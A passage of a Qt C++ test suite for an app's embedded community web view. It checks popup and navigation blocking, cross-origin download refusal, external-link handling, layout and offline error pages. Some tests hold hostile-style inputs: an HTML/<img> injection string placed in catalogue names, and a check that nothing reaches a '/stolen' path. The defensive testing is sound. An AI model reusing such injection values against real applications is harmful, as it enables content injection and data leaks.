        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
        QVERIFY(!m_otherSite->paths().join(' ').contains(QStringLiteral("/stolen")));
    }

    // A page of the site opening windows elsewhere, after a click on a button or a key typed in a
    // field, opens nothing; a link to a new window that the user clicks opens in the system's
    // browser, and only its own address.
    void windowsOnlyByTheUser_data()
    {
        // The element the user acts on; whether a key is typed there; the page (of the other
        // site) that opens outside.
        QTest::addColumn<QString>("element");
        QTest::addColumn<bool>("typing");
        QTest::addColumn<QString>("opened");
        QTest::addColumn<bool>("refusal");
        QTest::newRow("click on a button") << "button" << false << "" << true;
        QTest::newRow("key typed in a field") << "field" << true << "" << true;
        QTest::newRow("click on a link to a new window") << "link" << false << "/linked" << false;
        // The page's window takes the click for itself: the web engine asks no window for the
        // link then.
        QTest::newRow("click on a link whose script opens another window first")
            << "both" << false << "" << true;
    }

    void windowsOnlyByTheUser()
    {
        QFETCH(QString, element);
        QFETCH(bool, typing);
        QFETCH(QString, opened);
        QFETCH(bool, refusal);
        QObject *view = siteView();
        QVERIFY(view);
        const QString other = m_otherSite->url(QString());
        QVERIFY(publish(
            QStringLiteral("community/pages/windows"),
            QStringLiteral("<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>Windows</title></head>"
                           "<body style=\"font-size: 24px\">"
                           "<p><button id=\"button\" onclick=\"window.open('%1/button')\">Play</button></p>"
                           "<p><input id=\"field\" onkeydown=\"window.open('%1/typed')\"></p>"
                           "<p><a id=\"link\" href=\"%1/linked\" target=\"_blank\">A link</a></p>"
                           "<p><a id=\"both\" href=\"%1/linked-too\" target=\"_blank\""
                           " onclick=\"window.open('%1/extra')\">Another link</a></p>"
                           "</body></html>")
                .arg(other)));
        const QString page = site("127.0.0.1", m_service->port(), "pages/windows");
        QVERIFY(open(view, page));
        m_opened.clear();
        LogRecorder log;
        QVERIFY(clickElement(view, element));
        if (typing)
            QTest::keyClick(window(), Qt::Key_A);
        if (refusal)
            QTRY_VERIFY_WITH_TIMEOUT(!log.matching(QtWarningMsg, QStringLiteral("refused")).isEmpty() ||
                                         !m_opened.urls().isEmpty(),
                                     WaitMs);
        if (!opened.isEmpty())
            QTRY_VERIFY_WITH_TIMEOUT(!m_opened.urls().isEmpty(), WaitMs);
        QTest::qWait(500);
        QCOMPARE(m_opened.take(), opened.isEmpty() ? QStringList() : QStringList{other + opened});
        QVERIFY(loaded(view, page));
        if (typing)
            QCOMPARE(runScript(view, QStringLiteral("document.getElementById('field').value")).toString(),
                     QStringLiteral("a"));
    }

    void downloads_data()
    {
        QTest::addColumn<QString>("host");
        QTest::addColumn<bool>("otherPort");
        QTest::addColumn<QString>("file");
        QTest::addColumn<bool>("cancel");
        QTest::addColumn<QString>("sound");
        QTest::addColumn<QString>("music");
        QTest::addColumn<QString>("opened");
        QTest::addColumn<bool>("refused");

        QTest::newRow("ze-vorod") << "127.0.0.1" << false << "demo.kysound" << false
                                  << "sound demo.kysound true true"
                                  << ""
                                  << "" << false;
        QTest::newRow("ky-music") << "127.0.0.1" << false << "demo.kymusic" << false << ""
                                  << "music demo.kymusic true true"
                                  << "" << false;
        QTest::newRow("document of the site") << "127.0.0.1" << false << "doc.pdf" << false << ""
                                              << ""
                                              << "openPath doc.pdf" << false;
        QTest::newRow("no suffix") << "127.0.0.1" << false << "demokysound" << false << ""
                                   << ""
                                   << "" << false;
        QTest::newRow("script of the site") << "127.0.0.1" << false << "tool.sh" << false << ""
                                            << ""
                                            << "" << false;
        // Another host name or another port of the same machine is another site: nothing of theirs
        // is saved.
        QTest::newRow("document of another host") << "localhost" << false << "doc.pdf" << false << ""
                                                  << ""
                                                  << "" << true;
        QTest::newRow("document on another port") << "127.0.0.1" << true << "doc.pdf" << false << ""
                                                  << ""
                                                  << "" << true;
        QTest::newRow("cancelled ze-vorod") << "127.0.0.1" << false << "slow.kysound" << true << ""
                                            << ""
                                            << "" << false;
    }

    void downloads()
    {
        QFETCH(QString, host);
        QFETCH(bool, otherPort);
        QFETCH(QString, file);
        QFETCH(bool, cancel);
        QFETCH(QString, sound);
        QFETCH(QString, music);
        QFETCH(QString, opened);
        QFETCH(bool, refused);

        QObject *view = siteView();
        QVERIFY(view);
        QObject *profile = view->property("profile").value<QObject *>();
        QVERIFY(profile);
        QTemporaryDir folder;
        profile->setProperty("downloadPath", folder.path());
        m_sounds->clearCalls();
        m_musics->clearCalls();
        m_doubles->mainManager->clearCalls();

        QList<QObject *> finished;
        QMetaObject::Connection requested, done;
        requested = connect(view, SIGNAL(downloadStarted(QVariant)), this, SLOT(onRequested(QVariant)));
        m_cancelNext = cancel;
        m_finished = 0;
        done = connect(view, SIGNAL(downloadEnded(QVariant, bool, QString)), this, SLOT(onFinished()));
        auto *progress = named(QStringLiteral("downloadProgress"));
        QVERIFY(!progress->isVisible());

        LogRecorder log;
        view->setProperty("url", site(host, otherPort ? m_otherPort : m_service->port(), "files/" + file));
        if (refused)
            QTRY_VERIFY_WITH_TIMEOUT(!log.matching(QtWarningMsg, QStringLiteral("refused")).isEmpty(),
                                     WaitMs);
        else
            QTRY_COMPARE_WITH_TIMEOUT(m_finished, 1, WaitMs);
        disconnect(requested);
        disconnect(done);
        QVERIFY(!progress->isVisible());

        const QStringList mainCalls = m_doubles->mainManager->calls();
        QStringList openedFiles;
        for (const QString &call : mainCalls)
            openedFiles << QStringLiteral("openPath ") + QFileInfo(call.mid(9).chopped(1)).fileName();
        QCOMPARE(m_sounds->calls().join('|'), sound);
        QCOMPARE(m_musics->calls().join('|'), music);
        QCOMPARE(openedFiles.join('|'), opened);
        // A file left alone stays where the web engine saved it.
        if (!cancel)
            QCOMPARE(QFileInfo::exists(folder.filePath(file)), !refused);
    }

    void otherOrigins_data()
    {
        // The page the view is led to; the HTML of a link that the site's page shows (%1: the
        // other site's page); the id of the element clicked; the address the system's browser
        // gets (none: the page's offer is refused).
        QTest::addColumn<QString>("page");
        QTest::addColumn<QString>("siteLink");
        QTest::addColumn<QString>("click");
        QTest::addColumn<QString>("opened");

        const QString login = site("127.0.0.1", m_service->port(), "di-zorurev-login");
        QTest::newRow("download link of another origin") << m_otherSite->url(QStringLiteral("/link")) << ""
                                                         << "offer"
                                                         << "";
        QTest::newRow("frame of another origin") << m_otherSite->url(QStringLiteral("/frame")) << ""
                                                 << ""
                                                 << "";
        QTest::newRow("script of another origin") << m_otherSite->url(QStringLiteral("/script")) << ""
                                                  << ""
                                                  << "";
        // Pages the view never asked for before: it must not fetch them now either.
        QTest::newRow("site's link to another origin")
            << login << "<a id=\"out\" href=\"%1\">Free sounds</a>"
            << "out" << m_otherSite->url(QStringLiteral("/outside-link"));
        QTest::newRow("site's link to a new window of another origin")
            << login << "<a id=\"out\" target=\"_blank\" href=\"%1\">Free sounds</a>"
            << "out" << m_otherSite->url(QStringLiteral("/outside-window"));
    }

    // The view stays on the community site: a page of another origin saves nothing, a link of
    // the site to another origin opens in the system's browser.
    void otherOrigins()
    {
        QFETCH(QString, page);
        QFETCH(QString, siteLink);
        QFETCH(QString, click);
        QFETCH(QString, opened);

        QObject *view = siteView();
        QVERIFY(view);
        QObject *profile = view->property("profile").value<QObject *>();
        QTemporaryDir folder;
        profile->setProperty("downloadPath", folder.path());
        QSignalSpy started(view, SIGNAL(downloadStarted(QVariant)));
        m_opened.clear();
        LogRecorder log;

        QVERIFY(open(view, page));
        if (!siteLink.isEmpty()) {
            const QString html = QString::fromUtf8(QJsonDocument(QJsonArray{siteLink.arg(opened)}).toJson());
            QCOMPARE(
                runScript(
                    view,
                    QStringLiteral("document.body.insertAdjacentHTML('afterbegin', %1[0]); true").arg(html))
                    .toBool(),
                true);
        }
        if (!click.isEmpty())
            QVERIFY(clickElement(view, click));
        if (opened.isEmpty()) {
            QTRY_VERIFY_WITH_TIMEOUT(!log.matching(QtWarningMsg, QStringLiteral("refused")).isEmpty(),
                                     WaitMs);
        } else {
            QTRY_COMPARE_WITH_TIMEOUT(m_opened.urls(), QList<QUrl>{QUrl(opened)}, WaitMs);
            QVERIFY(!m_otherSite->paths().contains(QUrl(opened).path()));
        }
        QVERIFY(loaded(view, page));
        QCOMPARE(started.count(), 0);
        QCOMPARE(QDir(folder.path()).entryList(QDir::Files | QDir::Hidden), QStringList());
    }

    void outsideOnlyByTheUser_data()
    {
        // The site's page; how many times its script tries to leave; whether it holds a link
        // elsewhere ("outside") for the user to click.
        QTest::addColumn<QString>("page");
        QTest::addColumn<int>("scriptTries");
        QTest::addColumn<bool>("userLink");
        QTest::newRow("page leading the view away by script") << "leaving" << 1 << false;
        QTest::newRow("page clicking outside links by script") << "clicking-out" << 5 << true;
    }

    // A page of the site that leaves for another origin by script, with no input from the user,
    // stays where it is and opens nothing; a link elsewhere that the user clicks opens in the
    // system's browser.
    void outsideOnlyByTheUser()
    {
        QFETCH(QString, page);
        QFETCH(int, scriptTries);
        QFETCH(bool, userLink);

        QObject *view = siteView();
        QVERIFY(view);
        m_opened.clear();
        LogRecorder log;
        const QString address = site("127.0.0.1", m_service->port(), page);
        view->setProperty("url", address);
        // Each try is refused, or (before) opened outside or followed.
        QTRY_VERIFY_WITH_TIMEOUT(
            log.matching(QtWarningMsg, QStringLiteral("refused")).size() >= scriptTries ||
                m_opened.urls().size() >= scriptTries || view->property("url").toUrl().port() == m_otherPort,
            WaitMs);
        QCOMPARE(m_opened.urls(), QList<QUrl>());
        QVERIFY(loaded(view, address));
        if (!userLink)
            return;
        QVERIFY(clickElement(view, QStringLiteral("outside")));
        QTRY_COMPARE_WITH_TIMEOUT(m_opened.urls(),
                                  QList<QUrl>{QUrl(site("127.0.0.1", m_otherPort, "other-page"))}, WaitMs);
        QVERIFY(loaded(view, address));
    }

    void loginPageLinks_data()
    {
        QTest::addColumn<QString>("page");
        QTest::newRow("English") << "di-zorurev-login";
        QTest::newRow("French") << "fr/connexion-di-zorurev/";
    }

    // The links of the site's login page, in both languages, lead to the site's files and pages.
    void loginPageLinks()
    {
        QFETCH(QString, page);
        QObject *view = siteView();
        QVERIFY(view);
        QObject *profile = view->property("profile").value<QObject *>();
        QTemporaryDir folder;
        profile->setProperty("downloadPath", folder.path());
        m_sounds->clearCalls();
        const QString login = site("127.0.0.1", m_service->port(), page);
        QVERIFY(open(view, login));
        QVERIFY(clickElement(view, QStringLiteral("demo_kysound")));
        QTRY_COMPARE_WITH_TIMEOUT(m_sounds->calls(), QStringList{"sound demo.kysound true true"}, WaitMs);
        QVERIFY(clickElement(view, QStringLiteral("other_page")));
        QVERIFY(loaded(view, site("127.0.0.1", m_service->port(), "other-page")));
    }

    void links_data()
    {
        QTest::addColumn<QString>("locale");
        QTest::addColumn<int>("nbKyZidur");
        QTest::addColumn<QStringList>("opened");
        QTest::addColumn<bool>("scales");
        QTest::addColumn<QString>("guideImage");

        const QString maker = CommunityManager::makerSiteUrl();
        const QString chat = CommunityManager::chatInvitationUrl();
        const QString scales = CommunityManager::scalesAppUrl();
        QTest::newRow("English, no instrument")
            << "en_US" << 0
            << QStringList{maker + "user_guide_en", maker + "user_guide_S_en",   maker + "ky-note", chat,
                           maker + "en/forum/",     maker + "en/practical-guide"}
            << false << "/img/pratical-guide_en_US.png";
        QTest::newRow("English, one instrument") << "en_US" << 1 << QStringList{maker + "user_guide_en",
                                                                                maker + "user_guide_S_en",
                                                                                maker + "ky-note",
                                                                                maker + "facebook-community",
                                                                                chat,
                                                                                maker + "en/forum/",
                                                                                maker + "en/practical-guide"}
                                                 << false << "/img/pratical-guide_en_US.png";
        QTest::newRow("French, one instrument") << "fr_FR" << 1
                                                << QStringList{maker + "user_guide_fr",
                                                               maker + "user_guide_S_fr",
                                                               maker + "ky-note",
                                                               maker + "facebook-community",
                                                               chat,
                                                               maker + "forum/",
                                                               scales,
                                                               maker + "guide-pratique"}
                                                << true << "/img/pratical-guide_fr_FR.png";
    }

    // Every address of the links and documents pages, as the system's browser receives it.
    void links()
    {
        QFETCH(QString, locale);
        QFETCH(int, nbKyZidur);
        QFETCH(QStringList, opened);
        QFETCH(bool, scales);
        QFETCH(QString, guideImage);

        QVERIFY(useLanguage(locale));
        m_profiles->profile()->setNbKyZidur(nbKyZidur);

        auto *left = named(QStringLiteral("communityLeftMenu"));
        QStringList clicked;
        for (int entry : {2, 3}) {
            left->property("defaultView").value<QObject *>()->setProperty("currentIndex", entry);
            QObject *viewItem =
                named(entry == 2 ? QStringLiteral("documentsView") : QStringLiteral("linksView"));
            const QList<QQuickItem *> rows = allNamed(QStringLiteral("linkButton"), viewItem);
            for (QQuickItem *button : rows) {
                if (!button->isVisible() || !button->isEnabled())
                    continue;
                m_opened.clear();
                clickButton(button);
                clicked << m_opened.take();
            }
        }
        QCOMPARE(clicked, opened);

        auto *linksView = named(QStringLiteral("linksView"));
        QCOMPARE(named(QStringLiteral("scalesRow"), linksView)->isVisible(), scales);
        QCOMPARE(named(QStringLiteral("scalesHeading"), linksView)->isVisible(), scales);
        QCOMPARE(named(QStringLiteral("guideRow"), linksView)->property("imageSource").toUrl(),
                 QUrl(QStringLiteral("qrc:") + guideImage));
        auto *group = named(QStringLiteral("groupRow"), linksView);
        const QString groupText = group->property("text").toString();
        QCOMPARE(groupText.contains(QLatin1String("color:red")), nbKyZidur == 0);
        QCOMPARE(named(QStringLiteral("linkButton"), group)->isEnabled(), nbKyZidur > 0);
        if (locale == QLatin1String("fr_FR")) {
            QVERIFY2(groupText.contains(QStringLiteral("Facebook")) &&
                         !groupText.contains(QLatin1String("Don't")),
                     qPrintable(groupText));
            const QString shots = QStringLiteral(KY_BINARY_DIR "/screenshots/community");
            QDir().mkpath(shots);
            QVERIFY(window()->grabWindow().save(shots + QStringLiteral("/links_fr.png")));
        }
    }

    // Names of the catalogue holding markup and a remote picture: the tutorials' buttons and
    // tree show them as written and fetch nothing.
    void catalogueNamesShownAsText()
    {
        RequestListener listener;
        const QString name =
            QStringLiteral("<b>x</b><img src=\"http://127.0.0.1:%1/x\">").arg(listener.port());
        const QJsonObject entry{{"name", name}, {"video_id", "v"}};
        const QJsonObject catalogue{
            {"topVideos", QJsonArray{QJsonObject{{"en", entry}, {"fr", entry}}}},
            {"tutorials",
             QJsonArray{QJsonObject{
                 {"en", name},
                 {"fr", name},
                 {"sections",
                  QJsonArray{QJsonObject{
                      {"en", name},
                      {"fr", name},
                      {"categories",
                       QJsonArray{QJsonObject{
                           {"en", entry},
                           {"fr", entry},
                           {"tutorials", QJsonArray{QJsonObject{{"en", entry}, {"fr", entry}}}}}}}}}}}}}};
        named(QStringLiteral("communityLeftMenu"))
            ->property("defaultView")
            .value<QObject *>()
            ->setProperty("currentIndex", 0);
        // The names are read when the buttons are made: a catalogue without top videos first.
        emit ThreadWeb::getInstance()->tutorialsReceived(
            QJsonObject{{"topVideos", QJsonArray()}, {"tutorials", QJsonArray()}});
        emit ThreadWeb::getInstance()->tutorialsReceived(catalogue);
        QTRY_COMPARE(m_community->nbTutorialTypes(), 1);
        auto *tree = named(QStringLiteral("tutorialTree"));
        QTRY_VERIFY(named(QStringLiteral("tutorialType0"), tree) &&
                    !named(QStringLiteral("tutorialType1"), tree));
        QTRY_COMPARE(named(QStringLiteral("topVideoButton0"))->property("text").toString(), name);
        auto *type = named(QStringLiteral("tutorialType0"), tree);
        QStringList shown;
        for (const char *header : {"typeHeader", "sectionHeader", "categoryHeader", "tutorialHeader"}) {
            QQuickItem *row = named(QString::fromLatin1(header), type);
            QVERIFY2(row, header);
            QTRY_VERIFY2(row->isVisible(), header);
            shown << row->property("text").toString();
            clickButton(row);
        }
        QCOMPARE(shown, (QStringList{name, name, name, name}));

        QQmlComponent control(m_engine.get());
        control.setData(QStringLiteral("import QtQuick 2.15\nText { textFormat: Text.RichText; text: "
                                       "\"<img src=\\\"http://127.0.0.1:%1/control\\\" width=1 height=1>\" }")
                            .arg(listener.port())
                            .toUtf8(),
                        QUrl());
        std::unique_ptr<QObject> shownControl(control.create());
        QVERIFY2(shownControl, qPrintable(control.errorString()));
        qobject_cast<QQuickItem *>(shownControl.get())->setParentItem(window()->contentItem());
        QTRY_VERIFY_WITH_TIMEOUT(listener.paths().contains(QStringLiteral("/control")), WaitMs);
        QCOMPARE(listener.paths(), QStringList{"/control"});
    }

    void topVideosFit_data()
    {
        QTest::addColumn<QString>("locale");
        QTest::addColumn<bool>("smallest");
        QTest::newRow("English, smallest") << "en_US" << true;
        QTest::newRow("English, 1600x1000") << "en_US" << false;
        QTest::newRow("French, smallest") << "fr_FR" << true;
        QTest::newRow("French, 1600x1000") << "fr_FR" << false;
    }

    // The top videos' buttons show their whole names and lie whole in the view, side by side or
    // on more rows when the window is narrow.
    void topVideosFit()
    {
        QFETCH(QString, locale);
        QFETCH(bool, smallest);
        QVERIFY(useLanguage(locale));
        KyServerConfig::setLocaleName(locale);
        auto *left = named(QStringLiteral("communityLeftMenu"));
        left->property("defaultView").value<QObject *>()->setProperty("currentIndex", 0);
        // The names are read when the buttons are made: a catalogue without top videos first.
        emit ThreadWeb::getInstance()->tutorialsReceived(
            QJsonObject{{"topVideos", QJsonArray()}, {"tutorials", QJsonArray()}});
        emit ThreadWeb::getInstance()->tutorialsReceived(QJsonDocument::fromJson(kDemoTopVideos).object());
        const QSize size = smallest ? window()->minimumSize() : QSize(1600, 1000);
        QVERIFY(WindowDriver::resizeTo(window(), size, WaitMs));

        auto *view = qobject_cast<QQuickItem *>(tutorialsView());
        auto *viewport = view->property("viewport").value<QQuickItem *>();
        QVERIFY(viewport);
        QList<QQuickItem *> buttons;
        QTRY_VERIFY_WITH_TIMEOUT(
            [&] {
                buttons.clear();
                for (int i = 0; i < 3; ++i) {
                    QQuickItem *button = named(QStringLiteral("topVideoButton%1").arg(i));
                    if (!button || !WindowDriver::shown(button))
                        return false;
                    buttons << button;
                }
                return true;
            }(),
            WaitMs);
        // Placed once the window has drawn since.
        for (int frame = 0; frame < 2; ++frame) {
            QSignalSpy drawn(window(), &QQuickWindow::frameSwapped);
            window()->update();
            QVERIFY(drawn.wait(WaitMs));
        }
        QCOMPARE(buttons[1]->property("text").toString(), locale == QLatin1String("fr_FR")
                                                              ? QStringLiteral("Votre premier ze-vorod")
                                                              : QStringLiteral("Your first ze-vorod"));
        const QString shots = QStringLiteral(KY_BINARY_DIR "/screenshots/community");
        QDir().mkpath(shots);
        QVERIFY(window()->grabWindow().save(QStringLiteral("%1/tutorials_%2_%3.png")
                                                .arg(shots, locale, smallest ? "smallest" : "1600x1000")));
        QList<QRectF> placed;
        for (QQuickItem *button : qAsConst(buttons)) {
            const QString text = button->property("text").toString();
            QQuickItem *label = WindowDriver::findFirst(button, [&](QQuickItem *item) {
                return item->property("text").toString() == text && item->property("truncated").isValid() &&
                       WindowDriver::shown(item);
            });
            QVERIFY2(label, qPrintable(text));
            QRectF b;
            QRectF l;
            const auto inside = [&] {
                b = button->mapRectToScene(QRectF(0, 0, button->width(), button->height()));
                l = label->mapRectToScene(QRectF(0, 0, label->width(), label->height()));
                return b.contains(l);
            };
            const QString where = QStringLiteral("\"%1\" (%2 wide) in a button of %3 at x %4");
            QVERIFY2(inside(), qPrintable(where.arg(text).arg(l.width()).arg(b.width()).arg(b.x())));
            const QRectF shown =
                viewport->mapRectToScene(QRectF(0, 0, viewport->width(), viewport->height()));
            QVERIFY2(b.left() >= shown.left() && b.right() <= shown.right(),
                     qPrintable(QStringLiteral("\"%1\" from x %2 to %3, the view from %4 to %5")
                                    .arg(text)
                                    .arg(b.left())
                                    .arg(b.right())
                                    .arg(shown.left())
                                    .arg(shown.right())));
            for (const QRectF &other : qAsConst(placed))
                QVERIFY2(!other.intersects(b), qPrintable(text + QStringLiteral(" overlaps another button")));
            placed << b;
        }
    }

    void unreachablePages_data()
    {
        // The button the user tries again with: "Retry" of the program's page or the site's own
        // "Reload"; none for the player, whose page is opened again.
        QTest::addColumn<QString>("locale");
        QTest::addColumn<bool>("video");
        QTest::addColumn<QString>("retry");
        QTest::newRow("site, English") << "en_US" << false << "retryButton";
        QTest::newRow("site, French") << "fr_FR" << false << "reloadButton";
        QTest::newRow("player, English") << "en_US" << true << "";
        QTest::newRow("player, French") << "fr_FR" << true << "";
    }

    // An answer cut by the network (the connection closed before a byte came): the site's view
    // and the tutorials' player show the program's own page in the interface's language, never
    // the web engine's, and try again on the user's "Retry" or "Reload" (the site) or when the
    // page is opened again (the player).
    void unreachablePages()
    {
        QFETCH(QString, locale);
        QFETCH(bool, video);
        QFETCH(QString, retry);
        QVERIFY(useLanguage(locale));
        const bool french = locale == QLatin1String("fr_FR");
        QVERIFY(WindowDriver::resizeTo(window(), window()->minimumSize(), WaitMs));
        const auto entry = [&](const char *text) {
            return WindowDriver::hoverClickText(window(),
                                                QCoreApplication::translate("CommunityLeftMenu", text));
        };
        QTemporaryDir folder;
        const QString cutPath =
            video ? QStringLiteral("embed/unreachable") : QStringLiteral("community/files/demo.kysound");
        QObject *view = nullptr;
        QQuickItem *failure = nullptr;
        if (video) {
            QVERIFY(entry("Tutorials"));
            m_service->behave({{"path", cutPath}, {"action", "stall"}, {"seconds", 0}, {"times", 1000}});
            emit ThreadWeb::getInstance()->tutorialsReceived(
                QJsonDocument::fromJson(kUnreachableVideo).object());
            QTRY_VERIFY(player());
            view = player()->property("webView").value<QObject *>();
            failure = named(QStringLiteral("videoUnreachable"), player());
        } else {
            QVERIFY(entry("File sharing"));
            view = siteView();
            view->property("profile").value<QObject *>()->setProperty("downloadPath", folder.path());
            QVERIFY(open(view, site("127.0.0.1", m_service->port(),
                                    french ? "fr/connexion-di-zorurev/" : "di-zorurev-login")));
            m_service->behave({{"path", cutPath}, {"action", "stall"}, {"seconds", 0}, {"times", 1000}});
            m_sounds->clearCalls();
            QVERIFY(clickElement(view, QStringLiteral("demo_kysound")));
            failure = named(QStringLiteral("unreachablePage"), named(QStringLiteral("fileSharingMenu")));
        }
        // The load fails: what shows is the program's own page, never the web engine's.
        const QString engineText = QStringLiteral("document.body ? document.body.innerText : ''");
        QTRY_VERIFY_WITH_TIMEOUT((failure && WindowDriver::shown(failure)) ||
                                     runScript(view, engineText, PollMs).toString().contains("ERR_"),
                                 WaitMs);
        const QString shownByEngine = runScript(view, engineText).toString();
        QVERIFY2(!shownByEngine.contains("ERR_"), qPrintable(shownByEngine));
        QVERIFY(failure && WindowDriver::shown(failure));
        QTRY_VERIFY_WITH_TIMEOUT(!view->property("loading").toBool(), WaitMs);
        const QString title = named(QStringLiteral("unreachableTitle"), failure)->property("text").toString();
        if (video)
            QCOMPARE(title, french ? QStringLiteral("La vidéo est inaccessible.")
                                   : QStringLiteral("The video cannot be reached."));
        else
            QCOMPARE(title, french ? QStringLiteral("Cette page est inaccessible.")
                                   : QStringLiteral("This page cannot be reached."));
        const QString shots = QStringLiteral(KY_BINARY_DIR "/screenshots/community");
        QDir().mkpath(shots);
        QVERIFY(window()->grabWindow().save(
            QStringLiteral("%1/unreachable_%2_%3.png").arg(shots, video ? "player" : "site", locale)));

        // The network is back.
        m_service->reset();
        if (video) {
            QVERIFY(entry("Links"));
            QTRY_VERIFY(!named(QStringLiteral("tutorialsMenu"))->isVisible());
            QVERIFY(entry("Tutorials"));
            QTRY_COMPARE_WITH_TIMEOUT(view->property("title").toString(),
                                      QStringLiteral("Player unreachable"), WaitMs);
        } else {
            QVERIFY(WindowDriver::hoverClick(window(), WindowDriver::waitSettled([&] {
                                                 return named(retry,
                                                              named(QStringLiteral("fileSharingMenu")));
                                             })));
            QTRY_COMPARE_WITH_TIMEOUT(m_sounds->calls(), QStringList{"sound demo.kysound true true"}, WaitMs);
        }
        QTRY_VERIFY_WITH_TIMEOUT(!failure->isVisible(), WaitMs);
        if (retry == QLatin1String("reloadButton")) {
            // The pointer gone from the site's button: its highlight goes with it.
            QTest::mouseMove(window(), QPoint(5, 5));
            QQuickItem *reload = named(retry, named(QStringLiteral("fileSharingMenu")));
            QTRY_VERIFY_WITH_TIMEOUT(!reload->property("hovered").toBool(), WaitMs);
        }
    }

public slots:
    void onRequested(const QVariant &download)
    {
        QObject *item = download.value<QObject *>();
        if (m_cancelNext && item)
            QTimer::singleShot(300, item, [item] { QMetaObject::invokeMethod(item, "cancel"); });
    }
    void onFinished() { ++m_finished; }

private:
    bool m_cancelNext = false;
    int m_finished = 0;
};

int main(int argc, char **argv)
{
    return runWebEngineTest<TestCommunityPage>(argc, argv);
}

#include "tst_communitypage.moc"
